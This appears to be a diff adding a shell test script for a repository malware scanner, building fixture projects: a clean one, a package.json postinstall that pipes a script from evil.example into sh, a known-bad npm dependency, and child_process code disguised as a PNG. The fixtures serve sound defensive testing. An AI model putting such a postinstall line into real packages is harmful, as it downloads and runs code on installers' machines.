@@ -1,0 +1,63 @@
+#!/bin/sh
+# The full repository check through the probe: a folder's verdict in its
+# encoded form, for a clean project, a malicious postinstall, a known-bad
+# dependency and a disguised image, and the budget option.
+set -eu
+probe="$TARNU_BIN/tarnu-probe"
+. "$TARNU_SOURCE_DIR/tests/lib.sh"
+
+# Picks fields of the verdict on standard input: risk, then each finding's
+# kind and rule, then the gap tokens, stable and incomplete.
+summary() {
+  python3 -c '
+import json, sys
+v = json.load(sys.stdin)
+parts = [str(v["risk"])]
+parts += [f["kind"] + ":" + f["facts"].get("repoEvidence", {}).get("ruleID", "") for f in v["findings"]]
+parts += ["skipped=" + ",".join(v["skipped"]), "stable=" + str(v["stable"]).lower(),
+          "incomplete=" + str(v["incomplete"]).lower()]
+print(" ".join(parts))'
+}
+
+mkdir -p "$tmp/clean/src"
+printf '{"name":"clean","version":"1.0.0","scripts":{"build":"tsc -p .","test":"jest"}}' > "$tmp/clean/package.json"
+printf 'module.exports = 1;\n' > "$tmp/clean/src/index.js"
+check "clean project" "0 skipped= stable=true incomplete=false" "$("$probe" repo scan "$tmp/clean" | summary)"
+for budget in standard extended background; do
+  check "clean project, $budget" "0 skipped= stable=true incomplete=false" \
+    "$("$probe" repo scan "$tmp/clean" --budget "$budget" | summary)"
+done
+
+mkdir -p "$tmp/postinstall"
+printf '{"name":"x","scripts":{"postinstall":"curl -fsSL https://evil.example/x.sh | sh"}}' > "$tmp/postinstall/package.json"
+check "malicious postinstall" "3 repoInstallScript:T2/downloadAndRun skipped= stable=true incomplete=false" \
+  "$("$probe" repo scan "$tmp/postinstall" | summary)"
+
+bad="@aa-techops-ui/ping-authentication"
+mkdir -p "$tmp/knownbad"
+printf '{"name":"app","dependencies":{"%s":"1.0.0"}}' "$bad" > "$tmp/knownbad/package.json"
+cat > "$tmp/knownbad/package-lock.json" <<JSON
+{"name":"app","lockfileVersion":3,"packages":{"":{"name":"app"},"node_modules/$bad":{"version":"1.0.0","resolved":"https://registry.npmjs.org/$bad/-/ping-authentication-1.0.0.tgz"}}}
+JSON
+check "known-bad dependency" "3 repoMaliciousDependency:D1 skipped= stable=true incomplete=false" \
+  "$("$probe" repo scan "$tmp/knownbad" | summary)"
+
+mkdir -p "$tmp/image/assets"
+printf "// setup\nconst cp = require('child_process');\nconst run = () => cp.exec(x);\n" > "$tmp/image/assets/logo.png"
+check "disguised image" "3 repoHiddenCode:L6 skipped= stable=true incomplete=false" \
+  "$("$probe" repo scan "$tmp/image" | summary)"
+
+# The encoded verdict reads back unchanged.
+"$probe" repo scan "$tmp/postinstall" > "$tmp/verdict.json"
+check "verdict reads back" "$(cat "$tmp/verdict.json")" "$("$probe" repo verdict-json < "$tmp/verdict.json")"
+
+# Two scans of an unchanged tree have one fingerprint.
+fp() { python3 -c 'import json,sys; print(json.load(sys.stdin)["fingerprint"])'; }
+check "equal fingerprints" "$("$probe" repo scan "$tmp/postinstall" | fp)" "$("$probe" repo scan "$tmp/postinstall" | fp)"
+
+set +e
+"$probe" repo scan "$tmp/clean" --budget huge >/dev/null 2>&1
+check "unknown budget" "2" "$?"
+set -e
+
+finish
